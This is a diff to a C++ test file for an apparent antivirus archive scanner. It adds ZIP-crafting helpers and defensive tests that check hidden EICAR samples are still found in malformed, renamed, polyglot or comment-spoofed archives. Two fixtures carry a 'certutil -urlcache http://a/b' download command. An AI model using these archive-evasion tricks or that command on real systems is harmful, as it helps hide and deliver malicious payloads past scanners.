@@ -2,6 +2,7 @@
 
 #include <atomic>
 #include <fcntl.h>
+#include <fmt/format.h>
 #include <gmock/gmock.h>
 #include <gtest/gtest.h>
 #include <malloc.h>
@@ -39,6 +40,26 @@ class Archive : public testing::Test {
 };
 
 std::string name_of_finding(const Inside& inside) { return inside.found ? inside.found->entry : "nothing"; }
+
+/// An archive with its end record taken apart.
+struct Parts {
+  std::string entries;
+  std::string directory;
+  uint64_t count = 0;
+
+  std::string whole(const std::string& comment = "") const {
+    return entries + directory + "PK\5\6" + little_endian(0, 4) + little_endian(count, 2) +
+           little_endian(count, 2) + little_endian(directory.size(), 4) + little_endian(entries.size(), 4) +
+           little_endian(comment.size(), 2) + comment;
+  }
+};
+
+Parts parts_of(const std::vector<ZipFixtureEntry>& entries) {
+  const std::string archive = zip_fixture(entries);
+  const std::size_t directory = archive.find("PK\1\2");
+  const std::size_t end = archive.find("PK\5\6");
+  return {archive.substr(0, directory), archive.substr(directory, end - directory), entries.size()};
+}
 
 TEST(ArchiveName, DecidesWhatIsOpened) {
   EXPECT_TRUE(engine::archive::is_zip("/a.b/c.ZiP"));
@@ -93,12 +114,14 @@ TEST_F(Archive, TellsWhetherEveryEntryWasExamined) {
   } cases[] = {
       {"sound", zip_fixture({clean, {.name = "stored", .content = "bytes", .method = 0}, {"empty", ""}}),
        true},
+      {"with the longest comment", parts_of({clean}).whole(std::string(65535, 'c')), true},
       {"folders",
        zip_fixture({{.name = "folder/", .content = "", .method = 0},
                     {.name = "other\\", .content = "", .method = 0},
                     clean}),
        true},
-      {"behind other bytes", "#!/bin/sh\n" + zip_fixture({clean}), true},
+      {"no entry", zip_fixture({}), true},
+      {"behind other bytes", "#!/bin/sh\n" + zip_fixture({clean}), false},
       {"encrypted", zip_fixture({{.name = "a", .content = "secret", .says_encrypted = true}}), false},
       {"wrong checksum", zip_fixture({{.name = "a", .content = "bytes", .has_wrong_checksum = true}}), false},
       {"shorter than stated", zip_fixture({{.name = "a", .content = "bytes", .wrong_size = 1}}), false},
@@ -132,6 +155,52 @@ TEST_F(Archive, ExaminesWhatStandsBesideDamageOrIsHidden) {
   EXPECT_EQ(name_of_finding(look(zip_fixture({{"a", "b"}, malware}, 1))), "eicar.com");
   EXPECT_EQ(name_of_finding(look(zip_fixture({malware}, 0))), "eicar.com");
   EXPECT_EQ(name_of_finding(look(zip_fixture({{"Folder.class/", eicar()}}))), "Folder.class/");
+}
+
+TEST_F(Archive, IsNeverCleanWhenAnotherProgramFindsMore) {
+  const ZipFixtureEntry clean{"a.txt", "text"};
+  const ZipFixtureEntry malware{"eicar.com", eicar()};
+  const Parts bad = parts_of({clean, malware});
+  const std::string bare_end = zip_fixture({});
+
+  Parts unlisted = parts_of({clean, malware});
+  unlisted.directory.resize(unlisted.directory.find("PK\1\2", 4));
+  unlisted.count = 1;
+  Parts renamed = parts_of({{"get.bat", "certutil -urlcache http://a/b"}});
+  renamed.directory.replace(renamed.directory.find("get.bat"), 7, "get.txt");
+  // Stored, with checksum and sizes behind the content, which seems to end earlier.
+  Parts shorter = parts_of({{.name = "a", .content = "text PK\7\10 and more", .method = 0}});
+  shorter.entries[6] = shorter.directory[8] = 8;
+  shorter.entries += "PK\7\10" + shorter.directory.substr(16, 12);
+  // The first entry's extra field makes the file's beginning a tape archive's header.
+  Parts tape = parts_of({{.name = "a", .content = "text", .method = 0}});
+  const std::string field = little_endian(0x9999, 2) + little_endian(600, 2) + std::string(600, '\0');
+  tape.entries.replace(28, 2, little_endian(field.size(), 2)).insert(31, field).replace(148, 8, 8, ' ');
+  unsigned sum = 0;
+  for (const char c : tape.entries.substr(0, 512)) sum += static_cast<unsigned char>(c);
+  tape.entries.replace(148, 8, fmt::format("{:06o}", sum) + std::string("\0 ", 2));
+
+  const struct {
+    const char* what;
+    std::string archive;
+  } cases[] = {
+      {"a signature in the comment", bad.whole("PK\5\6")},
+      {"an end record in the comment", bad.whole(bare_end)},
+      {"an end record cut off", bad.whole("PK\5\6" + std::string(10, '\0'))},
+      {"a clean archive behind it", bad.whole() + zip_fixture({clean})},
+      {"a clean archive in the comment", bad.whole(zip_fixture({clean}))},
+      {"an entry that is not listed", unlisted.whole()},
+      {"another name in the directory", renamed.whole()},
+      {"a name that loses a character", zip_fixture({{"get.b\1at", "certutil -urlcache http://a/b"}})},
+      {"an entry that may end early", shorter.whole()},
+      {"a tape archive too", tape.whole()},
+  };
+  for (const auto& [what, archive] : cases) {
+    const Inside inside = look(archive);
+    EXPECT_TRUE(inside.found || !inside.looked_inside) << what;
+  }
+  EXPECT_EQ(name_of_finding(look(bad.whole("PK\5\6"))), "eicar.com");
+  EXPECT_EQ(name_of_finding(look(bad.whole(bare_end))), "eicar.com");
 }
 
 TEST_F(Archive, ReadsOldNames) {
